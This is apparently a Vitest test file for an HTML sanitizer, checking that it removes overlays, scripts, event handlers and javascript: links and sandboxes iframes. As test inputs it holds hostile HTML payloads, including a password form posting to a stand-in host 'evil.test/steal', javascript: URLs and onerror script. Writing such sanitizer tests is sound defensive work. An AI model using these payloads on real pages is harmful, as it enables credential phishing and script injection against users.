// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize-html';

/** The sanitized markup as a tree to look into. */
async function shown(html: string, frames = false): Promise<HTMLElement> {
  const box = document.createElement('div');
  box.innerHTML = await sanitizeHtml(html, { frames });
  return box;
}

describe('sanitizeHtml', () => {
  it.each([
    ['a block covering the whole screen',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Pick a spa</div>'],
    ['a password form posting elsewhere',
      '<p>Sign in again</p><form action="https://evil.test/steal" method="post"><input type="password" name="p"><input type="submit"></form>'],
    ['a form with a button', '<form><button formaction="https://evil.test/">Continue</button></form>'],
    ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="15">Tap</text></a></svg>'],
    ['a style sheet after text hiding the buttons', 'Welcome<style>.x-button, button { display: none !important }</style>'],
    ['a hidden or moved block', '<div style="display:none">a</div><div style="visibility:hidden;margin-top:-900px;transform:scale(9)">b</div>'],
  ])('leaves nothing of %s that can act', async (_case, payload) => {
    const box = await shown(payload);
    expect(box.querySelectorAll('style, form, input, button, svg, [formaction], [action]')).toHaveLength(0);
    expect(box.innerHTML).not.toMatch(/position|z-index|display|visibility|margin|transform|width|height|javascript|xlink/i);
  });

  it('keeps the look of text and the text itself', async () => {
    const box = await shown('<p style="color: red; font-weight: bold; position: absolute" onclick="x()">Open <b>daily</b></p>'
      + '<script>alert(1)</script><img src="x.png" onerror="alert(2)">');
    expect(box.innerHTML).toBe('<p style="color: red; font-weight: bold">Open <b>daily</b></p><img src="x.png">');
  });

  it('opens every link in a window of its own and drops links into the app', async () => {
    const box = await shown('<a href="https://spa.example/">site</a> <a href="clear_localstorage.html">reset</a> '
      + '<a href="tel:5550100" target="_self">call</a> <a href="javascript:alert(1)">x</a>');
    expect([...box.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.target, a.rel])).toEqual([
      ['https://spa.example/', '_blank', 'noopener noreferrer'],
      [null, '', ''],
      ['tel:5550100', '_blank', 'noopener noreferrer'],
      [null, '', ''],
    ]);
  });

  it('keeps frames only where asked, sandboxed so they cannot navigate the app', async () => {
    const page = '<iframe src="https://www.spa.example/about" frameborder="0" srcdoc="<script>x</script>"></iframe>';
    expect((await shown(page)).querySelector('iframe')).toBeNull();
    const frame = (await shown(page, true)).querySelector('iframe');
    expect([frame?.getAttribute('src'), frame?.hasAttribute('srcdoc'), frame?.getAttribute('sandbox')?.includes('top-navigation')])
      .toEqual(['https://www.spa.example/about', false, false]);
  });
});
